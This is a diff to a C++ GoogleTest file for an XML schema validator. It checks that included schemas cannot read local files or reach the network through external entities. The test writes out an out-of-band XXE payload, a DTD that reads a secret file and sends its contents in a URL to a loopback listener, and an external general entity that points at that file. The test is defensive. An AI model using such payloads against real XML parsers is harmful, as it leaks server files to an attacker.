@@ -527,34 +527,46 @@ TEST(XmlValidation, IncludedSchemasNeitherReadFilesNorReachTheNetworkThroughEnti
     TempTree dir;
     const std::string secret = dir.File("secret.txt", "TOPSECRET");
     OpenWatch secretOpens(secret);
-    const std::string port = std::to_string(listener.Port());
-    // The included schema's internal subset pulls in an external parameter entity, whose
-    // declarations read the secret file into the URL of another entity and fetch that.
-    dir.File("exfiltrate.dtd", "<!ENTITY % secret SYSTEM \"" + FileUrl(secret) +
-                                   "\">\n"
-                                   "<!ENTITY % wrap \"<!ENTITY &#x25; send SYSTEM 'http://127.0.0.1:" +
-                                   port + "/?d=%secret;'>\">\n%wrap;\n%send;\n");
-    dir.File("part.xsd",
-             std::string("<?xml version=\"1.0\"?>\n"
-                         "<!DOCTYPE xs:schema [<!ENTITY % dtd SYSTEM \"exfiltrate.dtd\"> %dtd;]>\n"
-                         "<xs:schema ") +
-                 kXs +
-                 "><xs:simpleType name=\"t\"><xs:restriction base=\"xs:int\"/>"
-                 "</xs:simpleType></xs:schema>\n");
-    const std::string schema = dir.File("main.xsd", std::string("<xs:schema ") + kXs +
-                                                        "><xs:include schemaLocation=\"part.xsd\"/>"
-                                                        "<xs:element name=\"a\" type=\"t\"/></xs:schema>");
+    // Declarations that read the secret file into the URL of another entity and fetch that.
+    const std::string exfiltrate = dir.File(
+        "exfiltrate.dtd", "<!ENTITY % secret SYSTEM \"" + FileUrl(secret) +
+                              "\">\n<!ENTITY % wrap \"<!ENTITY &#x25; send SYSTEM 'http://127.0.0.1:" +
+                              std::to_string(listener.Port()) + "/?d=%secret;'>\">\n%wrap;\n%send;\n");
+    struct Case
+    {
+        const char* what;
+        std::string doctype; // of the included schema
+        std::string inType;  // content of its type's annotation
+    };
+    const Case cases[] = {
+        {"external parameter entity in the internal subset",
+         "<!DOCTYPE xs:schema [<!ENTITY % dtd SYSTEM \"" + exfiltrate + "\"> %dtd;]>", ""},
+        {"external general entity", "<!DOCTYPE xs:schema [<!ENTITY e SYSTEM \"" + FileUrl(secret) + "\">]>",
+         "<xs:annotation><xs:documentation>&e;</xs:documentation></xs:annotation>"},
+    };
     const std::string doc = dir.File("doc.xml", "<a>5</a>");
+    int index = 0;
+    for (const Case& c : cases)
+    {
+        SCOPED_TRACE(c.what);
+        const std::string folder = "case" + std::to_string(index++) + "/";
+        dir.File(folder + "part.xsd", "<?xml version=\"1.0\"?>\n" + c.doctype + "\n<xs:schema " + kXs +
+                                          "><xs:simpleType name=\"t\">" + c.inType +
+                                          "<xs:restriction base=\"xs:int\"/></xs:simpleType></xs:schema>\n");
+        const std::string schema =
+            dir.File(folder + "main.xsd", std::string("<xs:schema ") + kXs +
+                                              "><xs:include schemaLocation=\"part.xsd\"/>"
+                                              "<xs:element name=\"a\" type=\"t\"/></xs:schema>");
+        ValidationErrorInfo info;
+        const bool valid = ValidateXmlFile(doc, schema, info);
 
-    ValidationErrorInfo info;
-    const bool valid = ValidateXmlFile(doc, schema, info);
-
-    EXPECT_EQ(secretOpens.Opens(), 0);
-    EXPECT_EQ(listener.Requests(), std::vector<std::string>());
-    // The entity is refused, and the included schema is read without it.
-    EXPECT_TRUE(valid) << info.code << " " << info.message;
+        EXPECT_EQ(secretOpens.Opens(), 0);
+        EXPECT_EQ(listener.Requests(), std::vector<std::string>());
+        // The schema is read without what was refused, which it does not need.
+        EXPECT_TRUE(valid) << info.code << " " << info.message;
+    }
     if (!listener.Available() || !secretOpens.Available())
-        GTEST_SKIP() << "no inotify or loopback listener here: only the result was checked";
+        GTEST_SKIP() << "no inotify or loopback listener here: only the results were checked";
 }
 
 TEST(XmlValidation, SchemasFromTheNetworkAreRefused)
